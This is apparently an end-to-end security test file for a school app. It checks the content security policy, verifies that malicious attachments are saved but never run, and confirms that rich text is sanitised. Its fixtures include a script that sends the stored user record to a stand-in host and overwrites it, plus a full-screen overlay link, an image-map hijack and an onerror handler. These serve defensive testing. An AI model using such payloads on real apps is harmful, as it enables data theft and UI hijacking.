// What the server's content cannot do to the app: a downloaded "document" that
// is a page runs nothing, rich text cannot cover the screen or steer the app,
// and the built page carries its content security policy.
import type { Page, Request } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { devserver, E2E, openApp, useFreshApp } from './harness';

useFreshApp();

const STUDENT = { user_type: 1, stu_id: 2, dbName: 'demo_school', class_id: 1, grade_id: 1, stu_name: '李四', stu_phone: '13900000002', pass: 0 };
const GEO = { latitude: 30.2741, longitude: 120.1551 };
const LIST = 'pages/public/download_attachment/download_attachment';
const DETAILS = 'pages/public/professional_standard_details/professional_standard_details';
const visibleRoute = (page: Page) => page.locator('.screen:visible').getAttribute('data-route');
/**
 * Moves through the app's own navigation object on `window`. The address goes in as an argument
 * because the callback runs in the page and cannot see variables of the test.
 */
const nav = (page: Page, url: string) =>
  page.evaluate((u) => (window as unknown as { __velmora: { nav: { navigateTo(u: string): Promise<void> } } }).__velmora.nav.navigateTo(u), url);

// The page a hostile server hands out as a "document": it reads the stored user, sends it away and changes it.
const PAYLOAD = `<html><body><script>
  window.top.__ran = 1; document.title = 'ran';
  fetch('http://127.0.0.2:9/steal?u=' + encodeURIComponent(localStorage.getItem('CapacitorStorage.user')));
  localStorage.setItem('CapacitorStorage.user', '{"user_type":1,"stolen":1}');
</script><img src="http://127.0.0.2:9/pixel.png"></body></html>`;

/**
 * Every request of the context (all its pages and frames) to neither the app nor
 * devserver that the page's policy did not stop before it left.
 */
function foreignRequests(page: Page): string[] {
  // Holds request objects, not addresses, so two requests for one address count separately and a
  // failure removes only its own.
  const asked = new Set<Request>();
  const ours = [new URL(E2E.appUrl).origin, new URL(E2E.serverRoot).origin];
  const context = page.context();
  context.on('request', (r: Request) => {
    // Only http and https count; blob: and data: addresses pass by. Origins are compared whole, so
    // another port on the same host is foreign too.
    if (/^https?:/.test(r.url()) && !ours.includes(new URL(r.url()).origin)) asked.add(r);
  });
  context.on('requestfailed', (r: Request) => {
    // Only a refusal by the policy takes a request off the list. One that fails otherwise, such as
    // a refused connection, stays, because the browser did try to send it.
    if (['csp', 'net::ERR_BLOCKED_BY_CSP'].includes(r.failure()?.errorText ?? '')) asked.delete(r);
  });
  // Requests arrive after this function has returned, so a plain array would stay empty. The proxy
  // rebuilds the list from the set on each property read; `[...foreign]` in a test therefore
  // copies what has been collected up to that moment.
  return new Proxy([], { get: (_t, k) => Reflect.get([...asked].map((r) => r.url()), k) as unknown });
}

describe('the server content cannot act as the app', () => {
  it('the built page carries its content security policy: the app and devserver only, nothing inline', async () => {
    const html = await (await fetch(E2E.appUrl)).text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)">/.exec(html);
    expect(meta).not.toBeNull();
    // Quotes inside the attribute may be written as entities; they are decoded so that keywords
    // such as 'self' compare as plain text.
    const policy = meta![1]!.replace(/&#39;/g, "'");
    const server = new URL(E2E.serverRoot).origin;
    expect(policy).toContain("default-src 'none'; script-src 'self'; style-src 'self';");
    expect(policy).toContain(`connect-src 'self' ${server} ws://${new URL(E2E.serverRoot).host} blob:;`);
    expect(policy).toContain(`frame-src ${server};`);
    expect(policy).not.toContain('unsafe');
    // A policy in a meta tag governs only what follows it, so it has to stand before the first
    // script.
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
  });

  // Each row gives the title, the path on devserver, the file name, the suffix the record claims
  // and the content type actually sent. In the first row the last two disagree: pdf against
  // text/html.
  it.each([
    ['a "PDF" that is a page', '/uploads/test/report.pdf', 'report.pdf', 'pdf', 'text/html; charset=utf-8'],
    ['an HTML file', '/uploads/test/page.html', 'page.html', 'html', 'text/html'],
    ['an SVG picture', '/uploads/test/pic.svg', 'pic.svg', 'svg', 'image/svg+xml'],
  ])('%s is saved, never opened: nothing runs, nothing leaves, the stored user stays', async (_, path, name, suffix, type) => {
    // The body is the same page in all three cases; only the path and the declared type change.
    await devserver.post('__test/file', { path, type, body: PAYLOAD });
    expect(await devserver.post('v1/annex/add', { annex_title: '恶意附件', annex_describe: '看看', annex_url: path, annex_suffix: suffix, annex_name: name, tch_id: 2, dbName: 'demo_school' })).toMatchObject({ valid: 1 });
    const s = await openApp({ user: STUDENT, geolocation: GEO });
    const page = s.page;
    const foreign = foreignRequests(page);
    // Taken before the download, as the value the storage must still hold at the end.
    const stored = await page.evaluate(() => localStorage.getItem('CapacitorStorage.user'));
    await page.locator('.signin-close').click();
    await nav(page, `/${LIST}`);
    await expect.poll(() => visibleRoute(page)).toBe(LIST);
    const row = page.locator(`.screen[data-route="${LIST}"] [data-testid=annex-row]`).first();
    await expect.poll(() => row.locator('.name').innerText()).toBe(name);
    // Registered before the click, since the download event may fire at once.
    const download = page.waitForEvent('download');
    await row.locator('[data-testid=annex-download]').click();
    expect((await download).suggestedFilename()).toBe(name);
    // Leaves time for a script or a new page that would start only after the download.
    await page.waitForTimeout(500);
    expect(s.context.pages()).toHaveLength(1);
    // The payload sets both values, and `__ran` on the top window, so a run inside a frame of the
    // app would show here as well.
    expect(await page.evaluate(() => [(window as unknown as { __ran?: number }).__ran, document.title])).toEqual([undefined, 'Velmora']);
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage.user'))).toBe(stored);
    expect([...foreign]).toEqual([]);
  });

  it('an attachment on another host is never fetched: the policy refuses the connection and nothing is saved', async () => {
    const s = await openApp({ user: STUDENT, geolocation: GEO });
    const page = s.page;
    const foreign = foreignRequests(page);
    // The list answers a record whose address is on another host (devserver keeps only its own paths).
    await page.route('**/api/v1/annex/getaAnnex*', (r) =>
      r.fulfill({ contentType: 'application/json', body: JSON.stringify({ data: [{ annex_id: 9, annex_title: '外站附件', annex_describe: '', annex_url: 'http://127.0.0.2:9/x.pdf', annex_suffix: 'pdf', annex_name: 'x.pdf', create_time: '2026-01-01 08:00:00' }] }) }),
    );
    await page.locator('.signin-close').click();
    await nav(page, `/${LIST}`);
    const row = page.locator(`.screen[data-route="${LIST}"] [data-testid=annex-row]`).first();
    await expect.poll(() => row.locator('.name').innerText()).toBe('x.pdf');
    let downloads = 0;
    // Counts instead of waiting, because the expected result is that no download comes.
    page.on('download', () => (downloads += 1));
    await row.locator('[data-testid=annex-download]').click();
    await expect.poll(() => s.violations.length).toBeGreaterThan(0);
    // `splice(0)` takes the entries out and leaves the list empty. The part before ' at ' is the
    // directive and the refused address.
    expect(s.violations.splice(0).map((v) => v.split(' at ')[0])).toEqual(['connect-src http://127.0.0.2:9/x.pdf']);
    await page.waitForTimeout(300);
    expect([downloads, s.context.pages().length]).toEqual([0, 1]);
    expect([...foreign]).toEqual([]);
  });

  it('rich text with a full-screen class and an image map: a tap beside them does nothing; a plain-http picture from elsewhere is refused', async () => {
    const content =
      '<p>安全规范a&lt;b&amp;c条款</p>' +
      '<a class="van-overlay" id="app" style="position:fixed;inset:0;z-index:9999" href="http://127.0.0.2:9/covered">全屏链接</a>' +
      '<img src="/static/image/demo/std.png" usemap="#m" width="300" height="200"><map name="m"><area shape="rect" coords="0,0,9999,9999" href="http://127.0.0.2:9/area"></map>' +
      '<img src="http://127.0.0.2:9/plain.png" onerror="window.top.__ran = 1">';
    // Replaces the text of the standard that the details screen is opened with below.
    expect(await devserver.post('upload/editorSave', { specialty_id: 1, dbName: 'demo_school', tch_id: 1, criterion_content: content })).toMatchObject({ valid: 1 });
    const s = await openApp({ user: STUDENT, geolocation: GEO });
    const page = s.page;
    const foreign = foreignRequests(page);
    await page.locator('.signin-close').click();
    await nav(page, `/${DETAILS}?criterion_id=1`);
    await expect.poll(() => visibleRoute(page)).toBe(DETAILS);
    const text = page.locator(`.screen[data-route="${DETAILS}"] [data-testid=standard-content]`);
    // The entities must be decoded exactly once: `a&lt;b&amp;c` in the source reads `a<b&c` on the
    // screen.
    await expect.poll(() => text.innerText()).toContain('安全规范a<b&c条款');
    // One selector joins everything that must be gone, so a single leftover of any kind makes the
    // count non-zero.
    expect(await text.locator('[class*=van], [id], [style], map, area, [usemap], [onerror]').count()).toBe(0);
    // Beside the link and on the picture the map covered: the app stays, nothing opens.
    await page.mouse.click(20, 700);
    // The area covered 0 to 9999 in both directions, so with the map still in place a click
    // anywhere on the picture would follow its link.
    await text.locator('img').first().click();
    await page.waitForTimeout(300);
    expect(await visibleRoute(page)).toBe(DETAILS);
    expect(s.context.pages()).toHaveLength(1);
    expect(page.url().startsWith(E2E.appUrl)).toBe(true);
    // The refused picture below fails to load, which is when its `onerror` would have set this
    // value.
    expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
    // Exactly one refusal is expected: the picture from elsewhere. The one from devserver loads
    // under the policy and adds no entry.
    expect(s.violations.splice(0).map((v) => v.split(' at ')[0])).toEqual(['img-src http://127.0.0.2:9/plain.png']);
    expect([...foreign]).toEqual([]);
  });
});
